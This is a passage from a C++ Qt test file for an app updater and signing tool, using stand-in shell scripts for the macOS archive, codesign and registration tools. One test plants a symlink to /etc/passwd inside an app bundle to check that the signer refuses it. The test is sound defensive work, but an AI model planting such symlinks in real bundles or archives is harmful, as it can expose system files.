        fs::create_symlink("/etc/passwd", app + "/Contents/Resources/passwd");
        const auto link = runProcess(CORVANE_SIGN_BINARY, {scene.keyPem, app}, {});
        QCOMPARE(link.status, 1);
        QCOMPARE(link.err, std::string("corvane-sign: Contents/Resources/passwd is not a regular file or folder\n"));
    }

    // The macOS road through stand-ins of its tools: the archive tool's
    // error text reaches the user verbatim, a signature from another team is
    // refused, and a good build is swapped in and registered.
    void theCodeSigningRoadWithStandInTools() {
        Scene scene;
        const std::string bin = scene.root.path().toStdString() + "/bin";
        const std::string log = bin + "/calls.log";
        fs::create_directories(bin);
        const std::string prepared = scene.newBuild("");
        // Writes an executable script that first logs its name and arguments, then runs the given
        // body. The returned path goes straight into the tools.
        auto script = [&](const std::string& name, const std::string& body) {
            const std::string path = bin + "/" + name;
            std::ofstream(path) << "#!/bin/sh\necho \"" << name << " $*\" >> '" << log << "'\n" << body;
            ::chmod(path.c_str(), 0755);
            return path;
        };
        Updater::Tools tools = Updater::Tools::standard();
        // ditto -x -k ARCHIVE DEST: copies the prepared build, or fails as told.
        tools.ditto = script("ditto", "if [ -f '" + bin + "/ditto-fails' ]; then cat '" + bin +
                                          "/ditto-fails' >&2; exit 1; fi\ncp -R '" + prepared + "' \"$4/\"\n");
        // These two do nothing beyond logging and succeed; the log shows later how they were
        // called.
        tools.xattr = script("xattr", "exit 0\n");
        tools.lsregister = script("lsregister", "exit 0\n");
        // codesign -dv prints the team written in the app's TEAM file.
        tools.codesign = script(
            "codesign",
            "if [ \"$1\" = --verify ]; then exit 0; fi\n"
            "printf 'Executable=x\\nTeamIdentifier=%s\\n' \"$(cat \"$3/TEAM\" 2>/dev/null || echo 'not set')\" >&2\n");
        scene.serve("zip bytes the stand-in ignores");
        std::ofstream(scene.installed + "/TEAM") << "TEAMA";

        // Unpack failure: the tool's text, trailing line break included.
        std::ofstream(bin + "/ditto-fails") << "ditto: Couldn't read PKZip signature\n";
        const Updater updater = scene.updater(Updater::Method::codeSignature, tools);
        QCOMPARE(scene.installFailure(updater), std::string("ditto: Couldn't read PKZip signature\n"));
        // ... and when it says nothing, the general sentence.
        std::ofstream(bin + "/ditto-fails", std::ios::trunc) << "";
        QCOMPARE(scene.installFailure(updater), std::string("The update failed to install."));
        fs::remove(bin + "/ditto-fails");

        // The installed app says TEAMA. The signature check itself succeeds for both apps, so the
        // differing team is the only reason to refuse.
        std::ofstream(prepared + "/TEAM") << "TEAMB";
        QCOMPARE(scene.installFailure(updater),
                 std::string("The downloaded update is not signed by the developer of this app."));
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
        QVERIFY(scene.leftNothingBehind());

        std::ofstream(prepared + "/TEAM", std::ios::trunc) << "TEAMA";
        QCOMPARE(scene.installFailure(updater), std::string());
        QCOMPARE(scene.installedVersion(), std::string("0.1.28\n"));
        QVERIFY(scene.leftNothingBehind());
        // The log covers all runs of this test, so it is searched for calls rather than compared
        // as a whole. lsregister must receive the installed folder, not the work copy.
        const std::string calls = readWholeFile(log);
        QVERIFY2(calls.find("xattr -cr ") != std::string::npos, calls.c_str());
        QVERIFY2(calls.find("lsregister -f " + scene.installed + "\n") != std::string::npos, calls.c_str());
        // Four installs were tried and only the last one succeeded, so a failed one does not ask
        // the app to quit.
        QCOMPARE(scene.quitRequests, 1);
    }
};

// Runs the tests with a core application only, so no display is needed. The moc file is included
// after it because the test class is declared in this source file.
QTEST_GUILESS_MAIN(UpdaterTest)
#include "updater_test.moc"
